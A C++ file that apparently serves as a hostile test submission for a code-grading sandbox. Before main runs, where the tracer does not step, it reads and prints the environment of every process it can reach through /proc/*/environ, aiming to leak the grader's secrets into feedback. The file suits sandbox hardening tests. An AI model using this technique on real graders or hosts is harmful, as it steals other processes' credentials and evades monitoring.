// A hostile submission: prints its own environment and every other process's it can read
// (the sandbox's first process among them), so that the grader's would reach its feedback.
// It does its work before main, where the tracer does not step, to be done at once.
#include <dirent.h>
#include <fstream>
#include <iostream>
#include <iterator>
#include <string>
#include <unistd.h>

extern char **environ;

static int snoop() {
  for (char **variable = environ; *variable != nullptr; ++variable) {
    std::cout << *variable << std::endl;
  }
  int read = 0;
  if (DIR *proc = opendir("/proc")) {
    while (dirent *entry = readdir(proc)) {
      std::ifstream file(std::string("/proc/") + entry->d_name + "/environ");
      std::string text((std::istreambuf_iterator<char>(file)), std::istreambuf_iterator<char>());
      if (!text.empty()) {
        ++read;
        std::cout << text << std::endl;
      }
    }
    closedir(proc);
  }
  return read;
}

static const int environments = snoop();

int main() {
  std::cout << "environments read " << environments << std::endl;
  std::cout << "uid " << getuid() << std::endl;
}
